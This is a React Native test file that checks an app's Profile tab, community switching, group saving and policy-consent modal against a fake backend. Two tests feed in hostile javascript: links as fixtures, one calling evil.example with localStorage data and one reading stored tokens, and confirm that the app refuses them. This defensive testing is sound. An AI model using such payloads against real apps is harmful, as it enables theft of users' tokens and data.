/*
 * Drives the Profile tab and the policy consent through the rendered app, with the fake backend's
 * database as the other end. A test usually changes the member or community record first, then
 * signs in and renders, so that the app loads the changed record. After the presses it checks the
 * screen, the store, the record in the database or the calls that would have left the app.
 * Sign-ins are dispatched straight to the store, so no onboarding screen takes part.
 */
import AsyncStorage from '@react-native-async-storage/async-storage';
import { act, fireEvent, screen, waitFor } from '@testing-library/react-native';
import * as WebBrowser from 'expo-web-browser';
import { http, HttpResponse } from 'msw';
import { Alert, Linking } from 'react-native';

import { db } from '@dev/backend/database';
import {
  COMMUNITY_ID,
  MEMBER_ID,
  ORGANIZATION_ID,
  PLAIN_COMMUNITY_ID,
} from '@dev/backend/fixtures/ids';
import { server } from '@dev/backend/server';
import { holdRoute } from '@dev/backend/switches';

import { logger } from '@/core/logging';
import { signIn, startApp } from '@/data/store/storeTestKit';
import { appSettled } from '@/data/testing/appSettled';
import { focusedRoute } from '@/shell/testing/focusedRoute';
import { renderPages } from '@/shell/testing/renderPages';

jest.setTimeout(30000);

/**
 * A second identity in another organization, used with the plain community so that two stored
 * sign-ins differ in both ids.
 */
const orgB = { organizationId: 200, userId: 2 };
const owner = { organizationId: ORGANIZATION_ID, userId: MEMBER_ID };

// The first showing of a tab loads its screens' code, which takes a while on a busy machine.
const LONG = { timeout: 8000 };
/**
 * The empty object fills the query's matcher options; the timeout belongs in the argument after
 * it.
 */
const find = (testID: string | RegExp) => screen.findByTestId(testID, {}, LONG);

beforeEach(() => AsyncStorage.clear());

/**
 * Signs in to the communities in the order given, and the last one ends up as the current one.
 * With the plain community first and the owner's second, the app opens on the owner's and offers
 * the plain one for switching. All sign-ins must be dispatched before rendering, so the app starts
 * signed in.
 */
async function openProfile(...communities: [number, typeof orgB][]) {
  const { store } = await startApp();
  for (const [id, signedInAs] of communities) store.dispatch(signIn(id, signedInAs));
  renderPages(store);
  fireEvent.press(await find('tab-Profile'));
  await find('ProfileNavigator-Overview');
  return store;
}

/**
 * Looks the record up on each call, so an expectation sees what the backend holds at that moment.
 * The record is the live one: assigning to its fields before the app loads changes what the
 * backend answers.
 */
const member = () => db().members.find((entry) => entry.id === MEMBER_ID)!;
const community = () => db().communities.find((entry) => entry.id === COMMUNITY_ID)!;

/** Watches what would leave the app: the system's opener, the in-app browser and warnings. */
function watchOpenings() {
  // Resolves as a successful opening would, without leaving the test.
  const openURL = jest.spyOn(Linking, 'openURL').mockResolvedValue(true);
  const warn = jest.spyOn(logger, 'warn').mockImplementation(() => undefined);
  // The browser function is a mock already, not a spy made here, so its earlier calls are cleared
  // and it is left out of `restore`.
  jest.mocked(WebBrowser.openBrowserAsync).mockClear();
  return {
    openURL,
    browser: jest.mocked(WebBrowser.openBrowserAsync),
    // Filters on the exact log text, so other warnings do not count. Each match is a pair of the
    // logged fields and that text.
    refused: () =>
      warn.mock.calls.filter(([, text]) => text === 'A link was not opened: it is no web page'),
    restore: () => {
      openURL.mockRestore();
      warn.mockRestore();
    },
  };
}

describe('the Profile tab', () => {
  it('shows the member and leads back to the intro after signing out of the only community', async () => {
    const store = await openProfile([COMMUNITY_ID, owner]);
    expect(await screen.findByText(member().profile.givenName, {}, LONG)).toBeTruthy();
    fireEvent.press(screen.getByTestId('profile-sign-out'));
    expect(await find('IntroPage')).toBeTruthy();
    // Null, not undefined: signing out clears the current community explicitly.
    expect(store.getState().authentication.currentCommunityId).toBeNull();
  });

  it('lists the other stored community and switches to it', async () => {
    const store = await openProfile([PLAIN_COMMUNITY_ID, orgB], [COMMUNITY_ID, owner]);
    fireEvent.press(await find('profile-switch-community'));
    expect(await find(`switch-community-${PLAIN_COMMUNITY_ID}`)).toBeTruthy();
    // The current community is left out of the list, since switching to it would change nothing.
    expect(screen.queryByTestId(`switch-community-${COMMUNITY_ID}`)).toBeNull();
    expect(await screen.findByText('Northwind Partners', {}, LONG)).toBeTruthy();
    fireEvent.press(screen.getByTestId(`switch-community-${PLAIN_COMMUNITY_ID}`));
    await waitFor(
      () => expect(store.getState().authentication.currentCommunityId).toBe(PLAIN_COMMUNITY_ID),
      LONG,
    );
    await waitFor(() => expect(focusedRoute().names).toEqual(['App', 'Community', 'Feed']), LONG);
  });

  it('offers only to add a community when signed in to one', async () => {
    await openProfile([COMMUNITY_ID, owner]);
    fireEvent.press(await find('profile-switch-community'));
    expect(await find('switch-community-add')).toBeTruthy();
    // The pattern asks for digits up to the end, so it finds community rows but not
    // `switch-community-add`, which is on screen.
    expect(screen.queryByTestId(/^switch-community-\d+$/)).toBeNull();
    fireEvent.press(screen.getByTestId('switch-community-add'));
    await waitFor(() => expect(focusedRoute().names[0]).toBe('ChooseCommunity'), LONG);
  });

  it('keeps the groups the community does not list when the member picks groups', async () => {
    // The picker does not offer `board`. The presses take `sales` off and put `support` on, so
    // saving must give `board` and `support`; sending just the picked options would lose `board`.
    member().groups = ['board', 'sales'];
    await openProfile([COMMUNITY_ID, owner]);
    fireEvent.press(await find('profile-groups'));
    fireEvent.press(await find('picker-option-sales'));
    fireEvent.press(screen.getByTestId('picker-option-support'));
    fireEvent.press(screen.getByTestId('picker-confirm'));
    await waitFor(() => expect(member().groups).toEqual(['board', 'support']), LONG);
  });

  it('tells the member when the groups could not be saved', async () => {
    const alert = jest.spyOn(Alert, 'alert').mockImplementation(() => undefined);
    // Fails just the saving request: the handler covers PUT on a path ending in `/user`, so
    // loading the member still works.
    server.use(http.put(/\/user$/, () => HttpResponse.json({ message: 'nope' }, { status: 500 })));
    await openProfile([COMMUNITY_ID, owner]);
    fireEvent.press(await find('profile-groups'));
    fireEvent.press(await find('picker-option-support'));
    fireEvent.press(screen.getByTestId('picker-confirm'));
    await waitFor(
      () =>
        expect(alert).toHaveBeenCalledWith(
          '',
          'An error occurred when you tried to save your data. Unfortunately, your data was not saved.',
          expect.anything(),
          expect.anything(),
        ),
      LONG,
    );
    // The test sets no groups itself, so this is the fixture's value. It holds only if the
    // database starts afresh for each test, as the test before leaves other groups behind.
    expect(member().groups).toEqual(['sales']);
    alert.mockRestore();
  });

  it('hands the member’s account page to the system, and never an address of another kind', async () => {
    const watch = watchOpenings();
    // The capitals matter: the scheme has to be recognised whatever its case, and the warning
    // below reports it in lower case.
    member().deleteAccountUrl = 'JavaScript:fetch("//evil.example/?"+localStorage.length)';
    await openProfile([COMMUNITY_ID, owner]);
    fireEvent.press(await find('profile-delete-account'));
    expect(watch.openURL).not.toHaveBeenCalled();
    // The logged fields must equal the scheme alone, so an address that slipped into the log would
    // fail the test.
    expect(watch.refused()).toEqual([[{ scheme: 'javascript' }, expect.any(String)]]);
    watch.restore();
    // The tabs' animations that are still running have nothing left to draw.
    screen.unmount();
  });
});

describe('the policy consent', () => {
  it('covers the tabs until the member accepts the pending policy, then sends both', async () => {
    // One half is accepted already, so the modal may ask for the policy alone. The final check
    // wants both true, which shows that agreeing does not drop the earlier acceptance.
    member().consent = { termsOfUse: true, privacyPolicy: false };
    const { store } = await startApp();
    store.dispatch(signIn(COMMUNITY_ID, owner));
    renderPages(store);
    expect(await find('consent-modal')).toBeTruthy();
    expect(screen.queryByTestId('consent-terms')).toBeNull();
    expect(screen.getByTestId('consent-policy')).toBeTruthy();
    await act(async () => {
      fireEvent.press(screen.getByTestId('consent-agree'));
    });
    await waitFor(() => expect(screen.queryByTestId('consent-modal')).toBeNull(), LONG);
    expect(member().consent).toEqual({ termsOfUse: true, privacyPolicy: true });
  });

  it('opens its documents and the account page only when they are web pages', async () => {
    const watch = watchOpenings();
    // With both halves unaccepted, both document links are on show and can be pressed.
    member().consent = { termsOfUse: false, privacyPolicy: false };
    member().deleteAccountUrl = 'intent://delete#Intent;scheme=velastrum;end';
    // Pairs a script address with an ordinary web address, so one test covers the refusal and the
    // opening through the same modal.
    community().legal = {
      documents: {
        termsOfUse: {
          url: 'javascript:alert(localStorage["persist.default.tokens"])',
          updatedAt: 1,
        },
        privacyPolicy: { url: 'https://crew.northwind.test/privacy', updatedAt: 1 },
      },
    };
    const { store } = await startApp();
    store.dispatch(signIn(COMMUNITY_ID, owner));
    renderPages(store);
    fireEvent.press(await find('consent-terms'));
    fireEvent.press(screen.getByTestId('consent-delete-account'));
    expect(watch.browser).not.toHaveBeenCalled();
    expect(watch.openURL).not.toHaveBeenCalled();
    // The order follows the presses: the terms first, then the account page.
    expect(watch.refused().map(([fields]) => fields)).toEqual([
      { scheme: 'javascript' },
      { scheme: 'intent' },
    ]);
    fireEvent.press(screen.getByTestId('consent-policy'));
    expect(watch.browser).toHaveBeenCalledWith(
      'https://crew.northwind.test/privacy',
      expect.objectContaining({ showTitle: true }),
    );
    // The document is published all the same: the modal stays until the member agrees.
    expect(screen.getByTestId('consent-modal')).toBeTruthy();
    watch.restore();
    screen.unmount();
  });

  it('keeps the tabs out of reach while consent is due, and usable while the member loads', async () => {
    member().consent = { termsOfUse: true, privacyPolicy: false };
    // Holding the member's record keeps the app in the state where it cannot yet know whether
    // consent is due.
    const release = holdRoute('GET mapi /user/:id');
    const { store } = await startApp();
    store.dispatch(signIn(COMMUNITY_ID, owner));
    renderPages(store);
    await find('FeedNavigator-Feed');
    // Checked once the feed is on screen, so the missing guard means the tabs are usable and not
    // that nothing has rendered.
    expect(screen.queryByTestId('consent-guard')).toBeNull();
    await act(async () => release());
    expect(await find('consent-guard')).toBeTruthy();
    expect(await find('consent-modal')).toBeTruthy();
    await act(async () => {
      fireEvent.press(screen.getByTestId('consent-agree'));
    });
    await waitFor(() => expect(screen.queryByTestId('consent-guard')).toBeNull(), LONG);
  });

  it('never shows for a community without documents', async () => {
    const { store } = await startApp();
    store.dispatch(signIn(PLAIN_COMMUNITY_ID, orgB));
    renderPages(store);
    await find('FeedNavigator-Feed');
    // A missing modal proves something only after loading has finished; checked sooner, it might
    // simply not have appeared yet.
    await appSettled();
    expect(screen.queryByTestId('consent-modal')).toBeNull();
  });
});
